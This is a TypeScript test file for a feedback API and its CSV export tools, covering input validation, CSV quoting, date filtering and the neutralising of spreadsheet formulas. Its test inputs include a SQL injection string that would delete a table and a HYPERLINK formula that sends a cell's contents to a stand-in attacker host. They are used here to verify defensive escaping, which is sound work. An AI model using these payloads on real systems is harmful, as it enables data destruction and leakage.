/*
 * Sends feedback through the RPC method, checks what reaches the store, then runs the command-line
 * tools on the same database and compares their output. All tests share one server, one registered
 * account and a clock that moves only when a test sets it. They depend on their order: the export
 * tests expect the rows stored by the earlier ones, in sequence and with their arrival time. A
 * test added, moved or run alone can therefore change what the later ones find.
 */
import { spawnSync } from "node:child_process";
import { join } from "node:path";
import { afterAll, beforeAll, describe, expect, it } from "vitest";
import type { FeedbackFields, FeedbackRow } from "./feedback.js";
import {
  type TestServer,
  START,
  feedbackArgs,
  startTestServer,
  validRegistration,
} from "./testing.js";

let server: TestServer;
/**
 * Filled once registration has replied. If that failed it would stay empty, an id that apiFeedback
 * refuses, so the signed-in tests would fail too.
 */
let userId = "";
beforeAll(async () => {
  server = await startTestServer({ env: { RATE_LIMIT_SCALE: "1000" } });
  userId = (await server.call("apiRegister", validRegistration("viewer@example.org"))).UserId ?? "";
});
afterAll(() => server.close());

const guest3: Partial<FeedbackFields> = {
  episode_id: "3",
  q1: "a",
  q2: "b",
  q3: "c",
  q4: "d",
  q5: "e",
  age: "+55",
  country: "New Zealand",
  comments: "Great episode",
};
/**
 * A function, not a constant, because userId is still empty when this line is evaluated and is set
 * only in beforeAll.
 */
const member1 = () => feedbackArgs({ user_id: userId, q1: "a", q4: "d" });

/**
 * Without an argument since() returns the rows from the beginning, the newest last, which is why
 * the tests read at(-1) straight after a call.
 */
function rows(): Promise<FeedbackRow[]> {
  return server.app.store.feedback.since();
}

describe("apiFeedback", () => {
  it("stores a guest's full answers with the time of arrival", async () => {
    // The clock stays at this minute until the --since test moves it, so the rows stored up to
    // then carry 10:01:00 in the export.
    server.clock.now = START + 60_000;
    expect(await server.call("apiFeedback", feedbackArgs(guest3))).toEqual({ Success: true });
    expect((await rows()).at(-1)).toMatchObject({
      received_at: START + 60_000,
      user_id: "guest",
      episode_id: "3",
      q1: "a",
      q5: "e",
      age: "+55",
      country: "New Zealand",
      comments: "Great episode",
    });
  });

  it("stores a signed-in user's answers with nulls where no control is shown", async () => {
    expect(await server.call("apiFeedback", member1())).toEqual({ Success: true });
    // An empty string is a question shown but left unanswered, as q2 is here; null means the form
    // had no such control. The store keeps the two apart, while the CSV writes both as an empty
    // field.
    expect((await rows()).at(-1)).toMatchObject({
      user_id: userId,
      episode_id: "1",
      q2: "",
      q5: null,
      age: null,
      country: null,
      comments: null,
    });
  });

  it("accepts an entirely blank form", async () => {
    const blank = feedbackArgs({ episode_id: "10", q5: "", age: "", country: "", comments: "" });
    expect((await server.call("apiFeedback", blank)).Success).toBe(true);
  });

  // Each row spoils one field of a valid form, so exactly one group may be named. Episodes 0 and
  // 11 lie just outside the range. "03" and "3x" would pass as 3 under a lenient number
  // conversion, so they show that the id must match as text.
  const refused: [string, Partial<FeedbackFields>, string][] = [
    ["an unknown user id", { user_id: "0123456789abcdef0123456789abcdef" }, "User"],
    ["an empty user id", { user_id: "" }, "User"],
    ["episode 0", { episode_id: "0" }, "Episode"],
    ["episode 11", { episode_id: "11" }, "Episode"],
    ["episode 03", { episode_id: "03" }, "Episode"],
    ["episode 3x", { episode_id: "3x" }, "Episode"],
    ["q1 e", { q1: "e" }, "Question 1"],
    ["q4 upper case", { q4: "A" }, "Question 4"],
    ["q5 f", { q5: "f" }, "Question 5"],
    ["age as a code", { age: "5" }, "Age"],
    ["unknown region", { country: "Antarctica" }, "Region"],
    ["2,001 characters of comments", { comments: "x".repeat(2001) }, "Comments"],
  ];
  it.each(refused)("refuses %s, naming the field", async (_case, change, group) => {
    const before = (await rows()).length;
    const reply = await server.call("apiFeedback", feedbackArgs({ ...guest3, ...change }));
    expect(reply.Success).toBe(false);
    expect(Object.keys(reply.Message as object)).toEqual([group]);
    expect((await rows()).length).toBe(before);
  });

  it("accepts 2,000 characters of comments, emoji counted as one", async () => {
    // Each of these emoji takes two UTF-16 units, so the string has a length of 4,000 and fits
    // only if code points are counted.
    const args = feedbackArgs({ ...guest3, comments: "🙂".repeat(2000) });
    expect((await server.call("apiFeedback", args)).Success).toBe(true);
  });

  it("lists several refused fields in argument order", async () => {
    const args = feedbackArgs({ user_id: "nobody", episode_id: "12", q1: "z", age: "x" });
    const reply = await server.call("apiFeedback", args);
    // Object.keys gives these names in the order they were added, so comparing arrays checks the
    // order as well as the set.
    expect(Object.keys(reply.Message as object)).toEqual(["User", "Episode", "Question 1", "Age"]);
  });

  it("stores SQL metacharacters and line breaks verbatim", async () => {
    // Holds a lone line feed, a CRLF, quotes and commas, and the first export test looks for this
    // very row in its quoted form.
    const comments = `'); DELETE FROM feedback; --\n"quoted", and, commas\r\nsecond line`;
    const args = feedbackArgs({ ...guest3, comments });
    expect((await server.call("apiFeedback", args)).Success).toBe(true);
    expect((await rows()).at(-1)?.comments).toBe(comments);
  });
});

describe("feedback export and account count", () => {
  // The tool runs as a process of its own and finds the database through databaseEnv, spread last
  // so that it overrides inherited settings. spawnSync blocks this process, the test server
  // included, until the tool ends.
  const tool = (name: string, args: string[] = []) =>
    spawnSync(
      process.execPath,
      ["--import", "tsx", join(import.meta.dirname, "tools", name), ...args],
      {
        env: { ...process.env, ...server.databaseEnv },
        encoding: "utf8",
      },
    );

  it("writes every row as RFC 4180 CSV", () => {
    const result = tool("export-feedback.ts");
    expect(result.status).toBe(0);
    // Only the first lines can be picked by index: the comment with a CRLF inside its quotes is
    // split here as well, which shifts whatever follows it.
    const lines = result.stdout.split("\r\n");
    expect(lines[0]).toBe("received_at,user_id,episode_id,q1,q2,q3,q4,q5,age,country,comments");
    expect(lines[1]).toBe(
      "2026-03-01T10:01:00.000Z,guest,3,a,b,c,d,e,+55,New Zealand,Great episode",
    );
    expect(lines[2]).toBe(`2026-03-01T10:01:00.000Z,${userId},1,a,,,d,,,,`);
    // The quoted field keeps its quotes doubled and its line breaks inside the quotes.
    expect(result.stdout).toContain(
      `,"'); DELETE FROM feedback; --\n""quoted"", and, commas\r\nsecond line"\r\n`,
    );
    expect(result.stdout.endsWith("\r\n")).toBe(true);
  });

  it("writes comments that a spreadsheet cannot run, and the fixed answers as stored", async () => {
    // The apostrophe and the CSV quoting are separate steps. "+1+2" gains only the apostrophe,
    // while the HYPERLINK text also holds quotes and a comma, so it is enclosed and its quotes
    // doubled. A tab needs no quoting, a carriage return does, and an equals sign in mid-text
    // changes nothing.
    const cases: [string, string][] = [
      // [comment as sent, its CSV field]
      [
        '=HYPERLINK("http://evil.example/?x="&A1,"Open")',
        `"'=HYPERLINK(""http://evil.example/?x=""&A1,""Open"")"`,
      ],
      ["+1+2", "'+1+2"],
      ["-2+3 cmd", "'-2+3 cmd"],
      ["@SUM(A1:A9)", "'@SUM(A1:A9)"],
      ["\tstarts with a tab", "'\tstarts with a tab"],
      ["\r=1+1", `"'\r=1+1"`],
      ["nul\u0000 inside", "nul inside"],
      ["\u0000=hidden", "=hidden"],
      ["a = b + c", "a = b + c"],
    ];
    for (const [i, [comment]] of cases.entries()) {
      // The episode number ties each comment to its expected line. Ids stop at 10, so an eleventh
      // case would be refused.
      const args = feedbackArgs({ ...guest3, episode_id: String(i + 1), comments: comment });
      expect((await server.call("apiFeedback", args)).Success).toBe(true);
    }
    const result = tool("export-feedback.ts");
    expect(result.status).toBe(0);
    expect(result.stdout).not.toContain("\u0000");
    for (const [i, [, field]] of cases.entries()) {
      // The closing CRLF pins the whole field to its end. The age keeps its bare plus sign, unlike
      // a comment that starts with one.
      expect(result.stdout).toContain(
        `,guest,${String(i + 1)},a,b,c,d,e,+55,New Zealand,${field}\r\n`,
      );
    }
  });

  it("keeps only rows from --since on", async () => {
    // The rows stored so far date from 1 March, so only the one sent after this jump falls on or
    // after 1 April.
    server.clock.now = Date.parse("2026-04-02T08:00:00Z");
    const late = { episode_id: "7", q1: "b", q2: "b", q3: "b", q4: "b", age: "", country: "" };
    await server.call("apiFeedback", feedbackArgs({ ...late, comments: "late" }));
    const result = tool("export-feedback.ts", ["--since", "2026-04-01"]);
    expect(result.status).toBe(0);
    // trimEnd drops the final CRLF, which would otherwise leave an empty last element.
    expect(result.stdout.trimEnd().split("\r\n")).toEqual([
      "received_at,user_id,episode_id,q1,q2,q3,q4,q5,age,country,comments",
      "2026-04-02T08:00:00.000Z,guest,7,b,b,b,b,,,,late",
    ]);
  });

  // Each inner array is spread into a command line: a date that cannot be read, an option without
  // its value, and an unknown option.
  it.each([["--since", "yesterday"], ["--since"], ["--until", "2026-01-01"]])(
    "refuses %s with a usage message and exit code 2",
    (...args) => {
      const result = tool("export-feedback.ts", args);
      expect(result.status).toBe(2);
      expect(result.stderr).toMatch(/since|Usage/);
      // Nothing may reach standard output on a refusal, so a redirected export holds no partial
      // CSV.
      expect(result.stdout).toBe("");
    },
  );

  it("counts the accounts", () => {
    const result = tool("count-accounts.ts");
    expect(result.status).toBe(0);
    // The one account is the viewer registered in beforeAll; guest feedback creates none.
    expect(result.stdout).toBe("1\n");
  });
});
